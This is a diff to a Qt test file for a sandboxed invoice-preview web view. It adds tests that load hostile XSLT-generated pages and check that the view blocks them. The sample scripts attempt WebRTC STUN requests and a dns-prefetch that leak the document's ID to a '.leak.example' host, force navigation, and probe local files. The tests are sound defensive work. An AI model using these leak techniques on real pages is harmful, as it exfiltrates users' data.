@@ -1,6 +1,7 @@
 #include "engine/BuiltinResources.h"
 #include "engine/DesignSession.h"
 #include "preview/web/PreviewWebView.h"
+#include "tests/common/FakeInteraction.h"
 #include "tests/common/WebPageWaits.h"
 
 #include <QApplication>
@@ -13,6 +14,13 @@
 #include <QUrl>
 #include <QWebEnginePage>
 #include <QWebEngineView>
+
+#ifndef Q_OS_WIN
+#include <arpa/inet.h>
+#include <netinet/in.h>
+#include <sys/socket.h>
+#include <unistd.h>
+#endif
 
 using namespace brisolt;
 using namespace brisolt::test;
@@ -67,6 +75,51 @@ QString windowsStyle(const QString& path)
 #endif
 }
 
+#ifndef Q_OS_WIN
+// A UDP socket on 127.0.0.1 that counts what arrives: the STUN server a hostile page aims at.
+class UdpListener
+{
+public:
+    UdpListener()
+    {
+        m_fd = ::socket(AF_INET, SOCK_DGRAM | SOCK_NONBLOCK, 0);
+        sockaddr_in address{};
+        address.sin_family = AF_INET;
+        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        socklen_t length = sizeof address;
+        if (m_fd < 0 || ::bind(m_fd, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0 ||
+            ::getsockname(m_fd, reinterpret_cast<sockaddr*>(&address), &length) != 0)
+            qFatal("no UDP listener");
+        m_port = ntohs(address.sin_port);
+    }
+    ~UdpListener() { ::close(m_fd); }
+    int port() const { return m_port; }
+    // Datagrams received so far.
+    int received()
+    {
+        char buffer[2048];
+        while (::recv(m_fd, buffer, sizeof buffer, 0) >= 0)
+            ++m_count;
+        return m_count;
+    }
+    // Sends one datagram to the listener from another socket (the listener's own check).
+    void sendProbe() const
+    {
+        const int fd = ::socket(AF_INET, SOCK_DGRAM, 0);
+        sockaddr_in address{};
+        address.sin_family = AF_INET;
+        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        address.sin_port = htons(quint16(m_port));
+        ::sendto(fd, "probe", 5, 0, reinterpret_cast<sockaddr*>(&address), sizeof address);
+        ::close(fd);
+    }
+
+private:
+    int m_fd = -1;
+    int m_port = 0;
+    int m_count = 0;
+};
+#endif
 } // namespace
 
 class TestPreviewWebView : public QObject
@@ -107,6 +160,9 @@ private slots:
     void documentWithoutInstructionShowsItsTree();
     void missingDocumentShowsAnErrorPage();
     void blocksEverythingButItsPageAndData();
+    void interceptorRefusesWhatThePolicyDoesNotCover();
+    void hostilePages_data();
+    void hostilePages();
     void linksOpenOutside();
     void servesPagesAboveTwoMegabytes();
     void designedSampleInvoiceShowsItsQrCode();
@@ -184,16 +240,21 @@ void TestPreviewWebView::blocksEverythingButItsPageAndData()
     QSignalSpy blocked(&view, &PreviewWebView::requestBlocked);
     QVERIFY(loadAndWait(view, u"file://"_s + path));
 
-    // Remote requests reach the interceptor and are refused there (the engine refuses file:
-    // pictures of a page that is no file itself before they get that far).
+    // Remote requests of an HTML page are refused by its Content-Security-Policy before they are
+    // made (what gets past it would reach the interceptor and be refused there; see
+    // interceptorRefusesWhatThePolicyDoesNotCover); the engine refuses file: pictures of a page
+    // that is no file itself as well.
     auto blockedUrls = [&] {
         QStringList urls;
         for (const QList<QVariant>& call : blocked)
             urls << call.first().toUrl().toString();
         return urls;
     };
-    QTRY_VERIFY_WITH_TIMEOUT(blockedUrls().contains(u"http://example.invalid/pixel.png"_s),
-                             kLoadTimeout);
+    QTRY_VERIFY_WITH_TIMEOUT(
+        blockedUrls().contains(u"http://example.invalid/pixel.png"_s) ||
+            view.consoleMessages().join(u'\n').contains(
+                u"Refused to load the image 'http://example.invalid/pixel.png'"_s),
+        kLoadTimeout);
     QVERIFY2(!blockedUrls().join(u' ').contains(u"data:"_s), qPrintable(blockedUrls().join(u' ')));
     QTRY_VERIFY_WITH_TIMEOUT(view.consoleMessages().join(u'\n').contains(u"file:///etc/hostname"_s),
                              kLoadTimeout);
@@ -211,6 +272,112 @@ void TestPreviewWebView::blocksEverythingButItsPageAndData()
              u"refused"_s);
 }
 
+void TestPreviewWebView::interceptorRefusesWhatThePolicyDoesNotCover()
+{
+    // An XML result carries no policy (and runs no script); its XHTML picture is requested and
+    // the interceptor refuses it.
+    writeFile(
+        m_dir.filePath(u"xml-out.xslt"_s),
+        "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
+        "<xsl:output method=\"xml\"/><xsl:template match=\"/\">"
+        "<r><img xmlns=\"http://www.w3.org/1999/xhtml\" src=\"http://example.invalid/x.png\"/>"
+        "<script xmlns=\"http://www.w3.org/1999/xhtml\">document.title = 'ran';</script>"
+        "</r></xsl:template></xsl:stylesheet>");
+    const QString path = m_dir.filePath(u"xml-out.xml"_s);
+    writeFile(path, "<?xml-stylesheet type=\"text/xsl\" href=\"xml-out.xslt\"?><a/>");
+    PreviewWebView view;
+    view.show();
+    QSignalSpy blocked(&view, &PreviewWebView::requestBlocked);
+    QVERIFY(loadAndWait(view, u"file://"_s + path));
+    QCOMPARE(view.lastRender().mimeType, QByteArray("text/xml"));
+    QTRY_VERIFY_WITH_TIMEOUT(!blocked.isEmpty(), kLoadTimeout);
+    QCOMPARE(blocked.first().first().toUrl(), QUrl(u"http://example.invalid/x.png"_s));
+    QVERIFY(view.page()->title() != u"ran"_s);
+    QCOMPARE(evaluate(view.page(), u"document.title"_s).toString(), QString());
+}
+
+void TestPreviewWebView::hostilePages_data()
+{
+    QTest::addColumn<QString>("script");    // the page's inline script; PORT: the UDP listener's
+    QTest::addColumn<QString>("title");     // the page's title once the script ran
+    QTest::addColumn<QStringList>("notes"); // noted by the view, each a part of a line
+
+    const QString offer =
+        u"if (P) { var pc = new P({iceServers: [{urls: STUN}]});"
+        " pc.createDataChannel('x');"
+        " pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });"
+        " pc.onicecandidate = function () {}; }"_s;
+    QTest::newRow("WebRTC to a local STUN server")
+        << u"var STUN = 'stun:127.0.0.1:PORT'; var P = window.RTCPeerConnection ||"
+           " window.webkitRTCPeerConnection; "_s +
+               offer + u" document.title = typeof window.RTCPeerConnection;"_s
+        << u"undefined"_s << QStringList();
+    QTest::newRow("WebRTC taken from a fresh frame")
+        << u"var f = document.createElement('iframe'); document.body.appendChild(f);"
+           " var STUN = 'stun:127.0.0.1:PORT'; var P = f.contentWindow.RTCPeerConnection ||"
+           " f.contentWindow.webkitRTCPeerConnection; "_s +
+               offer + u" document.title = 'done';"_s
+        << u"done"_s << QStringList();
+    QTest::newRow("STUN host and dns-prefetch named by the document's data")
+        << u"var id = document.getElementById('qrvalue').textContent.trim();"
+           " var l = document.createElement('link'); l.rel = 'dns-prefetch';"
+           " l.href = '//' + id + '.leak.example'; document.head.appendChild(l);"
+           " var STUN = 'stun:' + id + '.leak.example:PORT'; var P = window.RTCPeerConnection;"_s +
+               offer + u" document.title = 'done';"_s
+        << u"done"_s << QStringList();
+    QTest::newRow("dialogs and print")
+        << u"alert('a1'); var c = confirm('c1'); var p = prompt('p1', 'x'); window.print();"
+           " document.title = 'after ' + c + ' ' + p;"_s
+        << u"after false null"_s
+        << QStringList{u"alert() answered silently: a1"_s, u"confirm() answered silently: c1"_s,
+                       u"prompt() answered silently: p1"_s};
+    QTest::newRow("script navigation")
+        << u"setTimeout(function () { var a = document.getElementById('credit');"
+           " for (var i = 0; i < 25; ++i) a.click(); document.title = 'clicked';"
+           " setTimeout(function () { location = 'https://example.com/away'; }, 50); }, 200);"_s
+        << u"clicked"_s
+        << QStringList{u"script navigation dropped: https://example.com/credit"_s,
+                       u"navigation dropped: https://example.com/away"_s};
+}
+
+void TestPreviewWebView::hostilePages()
+{
+#ifdef Q_OS_WIN
+    QSKIP("POSIX sockets");
+#else
+    QFETCH(QString, script);
+    QFETCH(QString, title);
+    QFETCH(QStringList, notes);
+    UdpListener stun;
+    // The listener hears what is sent to it.
+    stun.sendProbe();
+    QTRY_COMPARE(stun.received(), 1);
+
+    QByteArray sheet = readFixture(u"qr.xslt"_s);
+    sheet.replace("</body>", "<script type=\"text/javascript\"><![CDATA[" +
+                                 script.replace(u"PORT"_s, QString::number(stun.port())).toUtf8() +
+                                 "]]></script></body>");
+    writeFile(m_dir.filePath(u"hostile.xslt"_s), sheet);
+    const QString path = m_dir.filePath(u"hostile.xml"_s);
+    writeFile(path, "<?xml-stylesheet type=\"text/xsl\" href=\"hostile.xslt\"?>"
+                    "<Invoice><ID>GIB2024000000042</ID></Invoice>");
+    PreviewWebView view;
+    view.resize(800, 600);
+    view.show();
+    QSignalSpy opened(&view, &PreviewWebView::externalLinkOpened);
+    QVERIFY(loadAndWait(view, u"file://"_s + path));
+    QTRY_COMPARE_WITH_TIMEOUT(view.page()->title(), title, kLoadTimeout);
+    for (const QString& note : notes)
+        QTRY_VERIFY2_WITH_TIMEOUT(view.consoleMessages().join(u'\n').contains(note),
+                                  qPrintable(view.consoleMessages().join(u'\n')), kLoadTimeout);
+    // Time for ICE gathering and any STUN request to go out.
+    QTest::qWait(3000);
+    QCOMPARE(stun.received(), 1);
+    QVERIFY(opened.isEmpty());
+    QVERIFY(view.showsRenderedPage());
+#endif
+}
+
 void TestPreviewWebView::linksOpenOutside()
 {
     const QString path = writeDocument(u"links.xml"_s, "L");
@@ -220,16 +387,38 @@ void TestPreviewWebView::linksOpenOutside()
     QVERIFY(QTest::qWaitForWindowExposed(&view));
     QList<QUrl> opened;
     view.setExternalLinkHandler([&](const QUrl& url) { opened << url; });
+    // The user agrees to the first two links and declines the third.
+    test::RecordingMessageBoxes questions;
+    questions.answers = {true, true, false};
+    view.setLinkQuestions(&questions);
     QVERIFY(loadAndWait(view, u"file://"_s + path));
     const QUrl page = view.page()->url();
 
     click(view, u"credit"_s);
     QTRY_VERIFY_WITH_TIMEOUT(opened.contains(QUrl(u"https://example.com/credit"_s)), kLoadTimeout);
+    // Asked first, in Turkish, naming the address.
+    QCOMPARE(questions.questions.size(), 1);
+    QVERIFY(questions.questions.first().contains(u"açılsın mı?"_s));
+    QVERIFY(questions.questions.first().contains(u"https://example.com/credit"_s));
     click(view, u"blank"_s);
     QTRY_VERIFY_WITH_TIMEOUT(opened.contains(QUrl(u"https://example.com/blank"_s)), kLoadTimeout);
+    QCOMPARE(questions.questions.size(), 2);
+    // A declined link stays closed.
+    click(view, u"credit"_s);
+    QTRY_COMPARE_WITH_TIMEOUT(questions.questions.size(), 3, kLoadTimeout);
+    QTest::qWait(300);
+    QCOMPARE(opened.size(), 2);
     // A link to a local file goes nowhere: the engine refuses it for a page of this scheme.
     click(view, u"file"_s);
     QTest::qWait(300);
+    QCOMPARE(opened.size(), 2);
+    // A script's click on a link, long after the user's last one, is dropped without a question.
+    QTest::qWait(1200);
+    evaluate(view.page(), u"document.getElementById('credit').click(); true"_s);
+    QTRY_VERIFY_WITH_TIMEOUT(view.consoleMessages().join(u'\n').contains(
+                                 u"script navigation dropped: https://example.com/credit"_s),
+                             kLoadTimeout);
+    QCOMPARE(questions.questions.size(), 3);
     QCOMPARE(opened.size(), 2);
 
     // The preview stays where it was.
